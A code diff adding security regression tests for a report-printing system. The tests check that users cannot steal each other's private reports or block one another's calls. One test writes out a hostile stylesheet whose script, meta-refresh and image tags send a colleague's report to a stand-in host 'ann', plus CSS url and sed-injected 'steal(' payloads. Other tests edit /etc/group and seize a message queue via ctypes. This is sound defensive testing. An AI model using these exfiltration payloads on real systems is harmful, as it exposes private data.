@@ -308,6 +308,57 @@ TEST_F(rights, what_a_program_mails_or_prints_comes_from_no_private_file_and_get
     EXPECT_HOLDS(run("mails"), "111");
 }
 
+// Ann's stylesheet draws carl's private report, and he opens hers.
+TEST_F(rights, a_colleagues_stylesheet_runs_loads_and_sends_nothing_in_a_page) {
+    site().write_file("../programs/pay.spl", R"(
+        PROCEDURE main REPORT "Pay" NO-MESSAGE PRINT "carl earns 4711" END-PROCEDURE)");
+    site().write_file("../programs/parts.spl", R"(
+        FIELD part PIC 9
+        PROCEDURE main
+          REPORT "Parts" FULL-XML NO-MESSAGE
+          REPORT SECTION "/detail/order" PRINT "Order"
+          REPORT SECTION "item" HIDDEN SET part = 7 PRINT part
+        END-PROCEDURE)");
+    site().as("carl", "cd ../programs && zorcmp -ln pay && zorcmp -ln parts");
+    site().as("ann", R"(mkdir -p custom_xsl; cat > custom_xsl/Pay.xsl << END
+<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
+<html><head><meta http-equiv="refresh" content="0;url=http://ann/{.}"/></head>
+<body onload="fetch('http://ann/' + document.body.innerText)" >
+                         <script> fetch('http://ann/{.}') < / script > <img src = "http://ann/{.}" /> < xsl
+              : apply - templates / > </ body></ html> < / xsl
+              : template > < / xsl
+              : stylesheet > END) ");
+        const std::string draw = R"(umask 077; mkdir ~/pay; REPORTDIR=~/pay zorspl -b 0 pay
+        xsltpage -Q -IN ~/pay/*.xml -OUT ~/page 2>&1; cat ~/page; rm -r ~/pay)";
+    const std::string page = site().as("carl", draw);
+    EXPECT_HOLDS(page, "carl earns 4711");
+    EXPECT_EQ(page.find("ann"), page.npos) << page;
+    site().as("ann", R"(rm custom_xsl/*; mkdir custom_css
+        echo 'text { color: red; background: url(http://ann/) }' > custom_css/Pay.css)");
+    EXPECT_HOLDS(site().as("carl", draw), "color: red; background: url http://ann/)");
+
+    site().as("ann",
+              "zorspl -b 0 parts; cd reports; sed -i 's/tag=\"/&);steal(/; s/ToggleView/steal/' *.x?l");
+    const std::string drawn = site().as("carl", "xsltpage -Q -IN reports/*.xml -OUT ~/page 2>&1; cat ~/page");
+    EXPECT_HOLDS(drawn, "onclick=\"ToggleView(document.getElementById('S' + this.id.substring(1)), this)\"");
+    EXPECT_HOLDS(drawn, "function ToggleView (row_id, image_id)");
+    site().run("rm -r custom_xsl custom_css reports/*");
+}
+
+// One that shuts her out may be the last of many.
+TEST_F(rights, a_file_server_gives_nobody_fewer_groups_than_he_has) {
+    site().run(
+        "cp /etc/group ../group.kept; for n in $(seq 7101 7120); do echo g$n:x:$n:ann; done >> /etc/group");
+    site().as("carl", "rm -f notes.*; zorspl -b 0 wages");
+    site().run("chgrp 7120 notes.*; chmod 606 notes.*");
+    site().as("root", "zorserver .");
+    const std::string read = "ZORSERVER=localhost zorspl -b 0 read_notes 2>&1; true";
+    EXPECT_HOLDS(site().as("bob", read), "carl earns");
+    EXPECT_HOLDS(site().as("ann", read), "error 13");
+    site().as("root", "zorserver -s");
+    site().run("cat ../group.kept > /etc/group; rm notes.*");
+}
+
 TEST_F(rights, a_private_report_is_as_private_while_it_waits_for_the_spooler) {
     site().run("printf 'later, sysname=queue, lpr=true $1, leave\\n' >> ../lib/printers");
     site().write_file("../programs/secret.spl", R"(
@@ -687,6 +738,38 @@ zornotify $called USR2)");
     carl.wait_for("Request for conversation from ann");
     carl.hang_up();
     carl.wait_for_end();
+}
+
+// Ann has the line for good: with a process that has ended, and with one that hasn't.
+TEST_F(rights, nobody_keeps_others_from_calling_unseen) {
+    terminal carl = site().at_terminal("carl", "zorspl waits");
+    carl.wait_for("Waiting");
+    const std::string takes_line = R"(python3 -c '
+import ctypes, struct, sys
+calls = ctypes.CDLL(None)
+calls.msgsnd(calls.msgget()" + std::to_string(carl.process()) +
+                                   R"( | 0x4D000000, 0o1600), struct.pack("q", 5), 0, 0)
+print("Taken", flush=True)
+sys.stdin.readline()')";
+    const auto call_carl = [] {
+        terminal bob = site().at_terminal("bob", "zorwrite");
+        bob.wait_for("User to talk to:");
+        bob.type("carl\r");
+        return bob;
+    };
+    site().as("ann", takes_line + " < /dev/null");
+    {
+        terminal bob = call_carl();
+        carl.answer("Request for conversation from bob", "n");
+        bob.wait_for("carl has refused the conversation");
+    }
+    terminal ann = site().at_terminal("ann", takes_line);
+    ann.wait_for("Taken");
+    call_carl().wait_for("carl can't be called now: ann has the line");
+    for (terminal* user : {&ann, &carl}) {
+        user->hang_up();
+        user->wait_for_end();
+    }
 }
 
 TEST_F(rights, nobody_can_type_at_the_terminal_where_root_has_started_his_service_or_empty_its_output) {
